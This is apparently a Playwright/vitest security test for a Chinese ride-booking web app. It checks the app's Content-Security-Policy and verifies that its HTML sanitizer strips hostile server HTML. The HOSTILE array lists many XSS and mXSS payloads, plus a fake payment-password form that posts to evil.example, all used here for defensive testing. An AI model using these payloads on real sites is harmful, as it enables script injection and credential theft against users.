/**
 * The page runs only its own code: every route opened under the app's
 * Content-Security-Policy reports no violation, and hostile server HTML shown
 * through the rich-text views executes nothing and shows only text and simple
 * markup. The cleaner is also tried on its own in Chromium, without the
 * policy's safety net.
 */
import { resolve } from 'node:path'
import { describe, expect, it } from 'vitest'
import { build } from 'esbuild'
import type { Page } from 'playwright-core'
import { deepLink, homeFrame, leaveDraftInStore, loginDemo, openPhone, pickCarTypeAndTime, ROUTES, shot, showHomeAgain, walkRoutes, type Phone } from './harness'
import { DEMO_MOBILE } from '../service/src/db/seed'

const root = resolve(import.meta.dirname, '..')

/** What the app may show of server HTML. */
const SIMPLE_TAGS = new Set(
  'p br hr div span section article header footer blockquote pre code h1 h2 h3 h4 h5 h6 b strong i em u s del ins mark small sub sup font ul ol li dl dt dd table caption colgroup col thead tbody tfoot tr th td figure figcaption a img'.split(' '),
)
const SIMPLE_ATTRIBUTES = new Set('href src alt title width height colspan rowspan color'.split(' '))

const SAFE_START = '<p>CORPUS-START 安全文本 <b>加粗</b> <em>强调</em> <a href="https://www.tarvo.cn/help">帮助中心</a></p>'
const SAFE_END = '<ul><li>第一条</li></ul><table><tbody><tr><td>表格</td></tr></tbody></table><img src="/uploads/demo/avatar-demo.svg" alt="图片"><p>CORPUS-END</p>'

/** Server HTML that tries to run code, ask for secrets, restyle the app or lie over it. */
const HOSTILE = [
  '<form action="https://evil.example/steal" method="post"><p>请输入支付密码</p><input type="password" name="paypwd" placeholder="支付密码"><button type="submit">确认支付</button></form>',
  '<style>body{display:none!important} .page-frame{visibility:hidden}</style>',
  '<link rel="stylesheet" href="https://evil.example/x.css">',
  '<div style="position:fixed;top:0;left:0;right:0;bottom:0;z-index:99999;background:#fff">假的登录页</div>',
  '<p class="van-overlay">盖住页面</p><p id="app">抢占编号</p>',
  '<img src="x" onerror="window.__pwned=\'img onerror\'">',
  '<a href="javascript:window.__pwned=\'javascript link\'">点我领取优惠</a>',
  '<a href="JaVaScRiPt&colon;window.__pwned=\'encoded link\'">点我领取红包</a>',
  '<a href="data:text/html;base64,PHNjcmlwdD5hbGVydCgxKTwvc2NyaXB0Pg==">数据链接</a>',
  '<svg><script>window.__pwned="svg script"</script></svg>',
  '<svg onload="window.__pwned=\'svg onload\'"><circle r="10"></circle></svg>',
  '<math><mtext><table><mglyph><style><img src=x onerror="window.__pwned=\'mxss\'"></style></mglyph></table></mtext></math>',
  '<iframe src="javascript:parent.__pwned=\'iframe\'"></iframe>',
  '<object data="data:text/html,<script>parent.__pwned=\'object\'</script>"></object>',
  '<details open ontoggle="window.__pwned=\'details\'"><summary>展开</summary></details>',
  '<input autofocus onfocus="window.__pwned=\'autofocus\'">',
  '<meta http-equiv="refresh" content="0;url=javascript:window.__pwned=\'refresh\'">',
  '<base href="https://evil.example/">',
  '<textarea>文本框</textarea><select><option>选项</option></select>',
  '<p onclick="window.__pwned=\'click\'" onmouseover="window.__pwned=\'hover\'">点这段文字</p>',
  '<noscript><p title="</noscript><img src=x onerror=window.__pwned=\'noscript\'>"></p></noscript>',
  '<template><img src=x onerror="window.__pwned=\'template\'"></template>',
  '<script>window.__pwned="script"</script>',
]
const CORPUS = SAFE_START + HOSTILE.join('\n') + SAFE_END

/** Records every policy violation of the page, from the first script on. */
async function watchViolations(phone: Phone): Promise<void> {
  await phone.context.addInitScript(() => {
    const w = window as unknown as { __violations: string[] }
    w.__violations = []
    document.addEventListener('securitypolicyviolation', (e) => w.__violations.push(`${e.violatedDirective} ${e.blockedURI}`))
  })
}
const violations = (page: Page) => page.evaluate(() => (window as unknown as { __violations?: string[] }).__violations ?? [])
const pwned = (page: Page) => page.evaluate(() => (window as unknown as { __pwned?: unknown }).__pwned ?? null)

/** Puts the corpus into every rich text the service sends. */
async function serveHostileHtml(page: Page) {
  const fields: Record<string, (d: Record<string, unknown>) => void> = {
    '/api/index/xieyi': (d) => Object.assign(d, { yinsi: CORPUS, pay_notice: CORPUS }),
    '/api/car/config': (d) => {
      d.home = { ...(d.home as object), create_order_tips: CORPUS, entry_driving: CORPUS, jiameng: CORPUS, yewu: CORPUS, bx_notice: CORPUS }
      d.recharge_remark = CORPUS
    },
    '/api/car/announcementdetail': (d) => Object.assign(d, { content: CORPUS }),
    '/api/index/drivingxz': (d) => Object.assign(d, { driving_xz: CORPUS, driving_xz_bx: CORPUS }),
    '/api/index/join': (d) => Object.assign(d, { join_xz: CORPUS }),
  }
  await page.route(
    (url) => new URL(url).pathname.toLowerCase() in fields,
    async (route) => {
      const res = await route.fetch()
      const body = (await res.json()) as { data?: Record<string, unknown> }
      if (body.data && typeof body.data === 'object') fields[new URL(route.request().url()).pathname.toLowerCase()](body.data)
      await route.fulfill({ response: res, json: body })
    },
  )
}

/** What the rendered corpus holds that is not text and simple markup, and what of the safe part is missing. */
async function inspectRendered(page: Page) {
  return page.evaluate(
    ({ tags, attributes }) => {
      const start = [...document.querySelectorAll('p')].find((p) => p.textContent?.startsWith('CORPUS-START') && p.offsetParent !== null)
      if (!start) return null
      const box = start.parentElement!
      const found: string[] = []
      for (const el of box.querySelectorAll('*')) {
        const tag = el.tagName.toLowerCase()
        if (!tags.includes(tag)) found.push(`<${tag}>`)
        for (const a of el.attributes) {
          if (!attributes.includes(a.name)) found.push(`${tag}[${a.name}]`)
          else if ((a.name === 'href' || a.name === 'src') && !/^(https?:|\/|[\w.-]+$)/i.test(a.value)) found.push(`${tag}[${a.name}=${a.value}]`)
        }
      }
      const missing = ['安全文本', '加粗', '帮助中心', '第一条', '表格', 'CORPUS-END'].filter((t) => !box.textContent?.includes(t))
      if (!box.querySelector('a[href="https://www.tarvo.cn/help"]')) missing.push('the plain link')
      if (!box.querySelector('img[src="/uploads/demo/avatar-demo.svg"]')) missing.push('the plain picture')
      // Whatever the corpus tried, the app keeps its own look.
      const restyled = getComputedStyle(document.body).display === 'none' || [...document.querySelectorAll('.page-frame')].some((f) => getComputedStyle(f).visibility === 'hidden')
      const covering = [...document.querySelectorAll('body *')].filter((e) => e.textContent === '假的登录页' && getComputedStyle(e).position === 'fixed').length
      return { found, missing, restyled, covering, forms: document.querySelectorAll('form, input[name=paypwd], style:not([data-vite-dev-id])').length }
    },
    { tags: [...SIMPLE_TAGS], attributes: [...SIMPLE_ATTRIBUTES] },
  )
}

/** Taps and hovers every part of the rendered corpus that a customer could tap, except links that leave the app. */
async function poke(page: Page) {
  await page.evaluate(() => {
    const start = [...document.querySelectorAll('p')].find((p) => p.textContent?.startsWith('CORPUS-START') && p.offsetParent !== null)
    for (const el of start?.parentElement?.querySelectorAll<HTMLElement>('*') ?? []) {
      if (el instanceof HTMLAnchorElement && el.getAttribute('href')) continue
      el.dispatchEvent(new MouseEvent('mouseover', { bubbles: true }))
      el.click()
      el.focus?.()
    }
  })
}

/** Fills the booking form through the store, as the picking pages would, and opens its confirm dialog. */
async function openOrderConfirm(page: Page) {
  await leaveDraftInStore(page)
  await showHomeAgain(page)
  const form = homeFrame(page)
  await expect.poll(() => form.locator('[data-amount="price"]').textContent()).not.toMatch(/^0 元/)
  await pickCarTypeAndTime(page)
  await form.getByText('立即下单').click()
}

/** Fills the driver registration with its four pictures and sends it, which shows the fee notice. */
async function openFeeNotice(page: Page) {
  const frame = (sel: string) => page.locator(`.page-frame:visible ${sel}`)
  const type = (field: string, value: string) => frame(`[data-field="${field}"] input`).fill(value)
  await type('name', '李师傅')
  await type('tel', DEMO_MOBILE)
  await type('id_num', '11010519491231002X')
  await type('password', 'abc12345')
  await type('tel1', '13700137001')
  // The service takes a picture by its first bytes.
  const png = Buffer.concat([Buffer.from([0x89, 0x50, 0x4e, 0x47, 0x0d, 0x0a, 0x1a, 0x0a]), Buffer.alloc(64, 1)])
  for (const slot of ['xpPath1', 'xpPath2', 'xpPath3', 'xpPath4']) {
    const chooser = page.waitForEvent('filechooser')
    await frame(`[data-slot="${slot}"] button`).click()
    await (await chooser).setFiles({ name: `${slot}.png`, mimeType: 'image/png', buffer: png })
    await expect.poll(() => frame(`[data-slot="${slot}"] img`).getAttribute('src'), { timeout: 8000 }).toMatch(/\/uploads\//)
  }
  await frame('.van-checkbox').click()
  await frame('.register__submit').click()
}

/** Every view that shows server HTML, with the route it is reached by. */
const RICH_VIEWS: { name: string; route: string; open?: (page: Page) => Promise<void> }[] = [
  { name: 'privacy-policy', route: 'pages/Agreement/Agreement?name=PRIVACY_POLICY' },
  { name: 'order-confirm-terms', route: 'pages/index/index', open: openOrderConfirm },
  { name: 'single-page', route: 'pages/singlePage/singlePage?title=%E5%8F%B8%E6%9C%BA%E5%85%A5%E9%A9%BB&type=entry_driving' },
  { name: 'announcement', route: 'pageIndex/message/messageDetail?id=1' },
  { name: 'recharge-notice', route: 'pageMy/wallet/wallet' },
  { name: 'driver-notice', route: 'packageE/Notice/DriverNotice' },
  { name: 'insurance-notice', route: 'packageE/Insurance/driverInsurance' },
  { name: 'franchisee-notice', route: 'packageE/Notice/FranchiseeNotice' },
  { name: 'driver-fee-notice', route: 'packageE/RegisterDriver/RegisterDriver', open: openFeeNotice },
]

describe('the page runs only its own code', () => {
  it('every route of the route table, deep-linked, loads under the policy without a violation', async () => {
    const phone = await openPhone('', { offerSeen: true })
    const { page, base } = phone
    await watchViolations(phone)
    const token = await loginDemo(page)

    const res = await page.goto(`${base}/`)
    expect(res?.headers()['content-security-policy']).toContain("script-src 'self'")
    expect(await page.locator('meta[http-equiv="Content-Security-Policy"]').getAttribute('content')).toContain("default-src 'self'")
    // No inline script in the page: every script is a file of the app's own origin.
    expect(await page.evaluate(() => [...document.scripts].filter((s) => !s.src || new URL(s.src).origin !== location.origin).length)).toBe(0)

    expect(ROUTES.length).toBeGreaterThan(40)
    const seen: Record<string, string[]> = {}
    await walkRoutes(page, base, token, async (route) => {
      const v = await violations(page)
      if (v.length) seen[route] = v
    })
    expect(seen).toEqual({})
    expect(phone.errors.filter((e) => /Content Security Policy|Refused to/i.test(e))).toEqual([])
  })

  it('hostile server HTML through every rich-text view runs nothing and shows only text and simple markup', async () => {
    const phone = await openPhone('', { offerSeen: true })
    const { page, base } = phone
    await watchViolations(phone)
    await loginDemo(page)
    await serveHostileHtml(page)

    const shown: string[] = []
    for (const view of RICH_VIEWS) {
      await deepLink(page, base, view.route)
      await view.open?.(page)
      await expect.poll(() => inspectRendered(page), { timeout: 8000, message: `${view.name} shows the corpus` }).not.toBeNull()
      await poke(page)
      await shot(page, `security-${view.name}`)
      const report = await inspectRendered(page)
      expect({ view: view.name, ...report }).toEqual({ view: view.name, found: [], missing: [], restyled: false, covering: 0, forms: 0 })
      expect(await pwned(page)).toBeNull()
      // Chromium checks the policy even in the cleaner's inert copy of the text, so the hostile parts
      // are reported as refused inline code there; nothing may have tried to load from elsewhere.
      expect((await violations(page)).filter((v) => !/ inline$/.test(v) && !v.startsWith('base-uri '))).toEqual([])
      shown.push(view.name)
    }
    expect(shown).toEqual(RICH_VIEWS.map((v) => v.name))
  })

  it('the cleaner on its own, without the policy, keeps text and simple markup and drops everything else', async () => {
    const out = await build({
      stdin: { contents: "import { sanitizeHtml } from './src/common/sanitize'; (window as any).clean = sanitizeHtml", resolveDir: root, loader: 'ts' },
      bundle: true,
      write: false,
      format: 'iife',
      platform: 'browser',
      alias: { '@': resolve(root, 'src') },
      logLevel: 'silent',
    })
    const phone = await openPhone('', { offerSeen: true })
    const page = await phone.context.newPage()
    await page.setContent('<!doctype html><meta charset="utf-8"><body><div id="out"></div></body>')
    await page.addScriptTag({ content: out.outputFiles[0].text })

    for (const piece of [...HOSTILE, CORPUS]) {
      const html = SAFE_START + piece + SAFE_END
      await page.evaluate(async (h) => {
        const w = window as unknown as { clean: (h: string) => Promise<string> }
        document.getElementById('out')!.innerHTML = await w.clean(h)
      }, html)
      await page.waitForTimeout(50) // let image errors and autofocus fire
      await poke(page)
      const report = await inspectRendered(page)
      expect({ piece, ...report }).toEqual({ piece, found: [], missing: [], restyled: false, covering: 0, forms: 0 })
      expect({ piece, pwned: await pwned(page) }).toEqual({ piece, pwned: null })
    }
  })
})
